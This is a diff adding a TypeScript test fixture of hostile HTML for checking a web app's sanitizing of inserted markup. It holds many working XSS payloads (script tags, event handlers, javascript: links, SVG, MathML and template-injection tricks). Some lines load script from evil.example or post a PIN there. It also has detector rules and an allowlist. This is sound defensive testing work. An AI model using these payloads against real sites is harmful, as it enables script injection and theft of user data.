@@ -1,0 +1,139 @@
+/**
+ * Hostile markup for every place that inserts outside HTML. Each payload tries
+ * to run code (it would set `window.__pwned` or call `alert`), to attach a
+ * handler, to load something, or to leave the app through a link the app's
+ * handler does not see. Add payloads here; every registered sink meets them.
+ */
+const RUN = 'window.__pwned=1';
+const BAD_SCHEMES = [`javascript:${RUN}`, 'JaVaScRiPt:alert(1)', ' \tjavascript:alert(1)', 'java&#x09;script:alert(1)', 'data:text/html,<script>parent.__pwned=1</script>', 'vbscript:msgbox(1)'];
+
+/** Addresses a link inside outside markup may never open. */
+export const BAD_ADDRESSES = [...BAD_SCHEMES, 'sms:+911234567890', 'ftp://files.evil.example/x', 'file:///etc/passwd', '//evil.example/x', 'intent://x#Intent;scheme=http;end'];
+
+const ADDRESS_ATTRIBUTES: [tag: string, attr: string, inner?: string][] = [
+  ['a', 'href', 'link'],
+  ['img', 'src'],
+  ['iframe', 'src'],
+  ['form', 'action', '<button>go</button>'],
+  ['button', 'formaction', 'go'],
+  ['object', 'data'],
+  ['embed', 'src'],
+  ['video', 'poster'],
+  ['link', 'href'],
+  ['table', 'background', '<tr><td>x</td></tr>'],
+  ['input', 'src'],
+];
+
+const perAttribute = ADDRESS_ATTRIBUTES.flatMap(([tag, attr, inner]) =>
+  BAD_SCHEMES.slice(0, 3).map((s) => `<${tag} ${attr}="${s}">${inner ?? ''}</${tag}>`),
+);
+
+export const HOSTILE_HTML: readonly string[] = [
+  // script and handlers
+  `<script>${RUN}</script>`,
+  `<SCRIPT SRC=//evil.example/x.js></SCRIPT>`,
+  `<img src=x onerror="${RUN}">`,
+  `<body onload="${RUN}">`,
+  `<div onclick="${RUN}" onmouseover="${RUN}">tap me</div>`,
+  `<a href="https://www.quendle.example" onclick="${RUN}">ok link, bad handler</a>`,
+  `<svg onload="${RUN}"></svg>`,
+  `<details open ontoggle="${RUN}">x</details>`,
+  `<input autofocus onfocus="${RUN}">`,
+  `<marquee onstart="${RUN}">x</marquee>`,
+  `<video><source onerror="${RUN}"></video>`,
+  `<audio src=x onerror="${RUN}"></audio>`,
+  // addresses in every attribute that takes one
+  ...perAttribute,
+  ...BAD_ADDRESSES.map((a) => `<a href="${a}" target="_blank">out</a>`),
+  `<a href="https://evil.example/" target="_blank" rel="opener">new window</a>`,
+  `<img srcset="javascript:alert(1) 1x">`,
+  `<a ping="https://evil.example/ping" href="/content/veltrane/quendle/apps/quendle/en/home/faq">ping</a>`,
+  // SVG and MathML tricks
+  `<svg><a xlink:href="javascript:${RUN}"><text x="10" y="20">svg link</text></a></svg>`,
+  `<svg><a xlink:href="https://evil.example/"><rect width="50" height="50"/></a></svg>`,
+  `<svg><a href="sms:+911234567890"><circle r="20" cx="20" cy="20"/></a></svg>`,
+  `<svg><script>${RUN}</script></svg>`,
+  `<svg><animate xlink:href="#x" attributeName="href" values="javascript:alert(1)"/><a id="x"><text y="20">anim</text></a></svg>`,
+  `<svg><set attributeName="onmouseover" to="alert(1)"/></svg>`,
+  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='alert(1)'/></svg>#x"/></svg>`,
+  `<svg><foreignObject><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe></foreignObject></svg>`,
+  `<math><mi xlink:href="javascript:alert(1)">x</mi></math>`,
+  `<math href="javascript:alert(1)"><mtext>math link</mtext></math>`,
+  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
+  // image maps
+  `<img usemap="#m" src="x.png" width="50" height="50"><map name="m"><area shape="rect" coords="0,0,50,50" href="https://evil.example/" target="_blank"></map>`,
+  `<map name="n"><area shape="rect" coords="0,0,10,10" href="javascript:${RUN}"><area href="sms:+91123">sms</area></map>`,
+  // documents, forms, refresh, base
+  `<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>`,
+  `<form action="https://evil.example/steal" method="post"><input name="pin"><button>Send</button></form>`,
+  `<meta http-equiv="refresh" content="0;url=https://evil.example/">`,
+  `<base href="https://evil.example/">`,
+  `<object data="https://evil.example/x.swf"></object>`,
+  `<embed src="https://evil.example/x.swf">`,
+  `<link rel="stylesheet" href="https://evil.example/x.css">`,
+  // CSS
+  `<div style="background:url(javascript:alert(1))">css</div>`,
+  `<div style="background-image:url('https://evil.example/track.png')">track</div>`,
+  `<style>*{background:url(javascript:alert(1))}</style>`,
+  `<div style="width:expression(alert(1))">ie</div>`,
+  `<p style="position:fixed;inset:0;z-index:99999;background:red">overlay</p>`,
+  // mutation tricks
+  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
+  `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
+  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
+  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;:alert(1)">entities</a>`,
+  `<img src="x" alt="\`\`onerror=${RUN}">`,
+  `<template><script>${RUN}</script></template>`,
+  `<textarea><img src=x onerror=${RUN}></textarea>`,
+  `<title><img src=x onerror=${RUN}></title>`,
+  `<!--<img src=x onerror=${RUN}>-->`,
+  // template syntax of the view library
+  `{{ constructor.constructor('${RUN}')() }}`,
+  `<div v-html="'<img src=x onerror=${RUN}>'">v-html</div>`,
+  `<div @click="${RUN}" v-on:click="${RUN}" :href="'javascript:alert(1)'">directives</div>`,
+  `<p>{{ $el.ownerDocument.defaultView.__pwned = 1 }}</p>`,
+  // named actions that do not exist, and ones that do inside bad links
+  `<span data-action="logout">no such action</span>`,
+  `<a href="javascript:alert(1)" data-action="helpclosePop">close</a>`,
+  // allowed links, which must still work
+  `<a href="/content/veltrane/quendle/apps/quendle/en/home/faq">FAQ</a> <a href="https://www.quendle.example">site</a> <a href="mailto:care@quendle.example">mail</a> <a href="tel:18001234567">call</a>`,
+];
+
+/** Attributes that take an address. */
+export const ADDRESS_ATTRS = ['href', 'xlink:href', 'src', 'srcset', 'action', 'formaction', 'data', 'poster', 'background', 'ping', 'srcdoc', 'usemap'];
+const FORBIDDEN_TAGS = ['script', 'iframe', 'object', 'embed', 'base', 'meta', 'link', 'form', 'style', 'frame', 'frameset', 'animate', 'set'];
+const BAD_VALUE = /^\s*(javascript|vbscript|data:text\/html|data:image\/svg)/i;
+
+/**
+ * What in a block of inserted markup could run code, load from outside or
+ * reach the app's template compiler; empty when the block is inert.
+ */
+export function inertProblems(root: Element): string[] {
+  const problems: string[] = [];
+  for (const el of [root, ...root.querySelectorAll('*')]) {
+    if (el === root) continue;
+    const tag = el.localName.toLowerCase();
+    if (FORBIDDEN_TAGS.includes(tag)) problems.push(`<${tag}>`);
+    for (const a of el.attributes) {
+      const name = a.name.toLowerCase();
+      if (name.startsWith('on')) problems.push(`${tag}[${name}]`);
+      if (name.startsWith('v-') || name.startsWith('@') || name.startsWith(':')) problems.push(`${tag}[${name}] template syntax`);
+      if (ADDRESS_ATTRS.includes(name) && BAD_VALUE.test(a.value)) problems.push(`${tag}[${name}=${a.value.slice(0, 30)}]`);
+      if (name === 'style' && /javascript:|vbscript:|expression\s*\(/i.test(a.value)) problems.push(`${tag}[style=${a.value.slice(0, 30)}]`);
+    }
+  }
+  if ((globalThis as { __pwned?: unknown }).__pwned) problems.push('code ran');
+  return problems;
+}
+
+/** Every element of a block whose tap could follow an address: it or one of its parents carries one. */
+export function linkLike(root: Element): Element[] {
+  const hasAddress = (el: Element) => el.hasAttribute('href') || el.hasAttribute('xlink:href') || el.hasAttributeNS('http://www.w3.org/1999/xlink', 'href');
+  return [...root.querySelectorAll('*')].filter((el) => {
+    for (let e: Element | null = el; e && e !== root; e = e.parentElement) if (hasAddress(e)) return true;
+    return false;
+  });
+}
+
+/** The addresses a tap inside outside markup may open: app routes and http(s), mailto and tel addresses. */
+export const ALLOWED_TAP = /^(\/content\/|https?:\/\/|mailto:|tel:)/i;
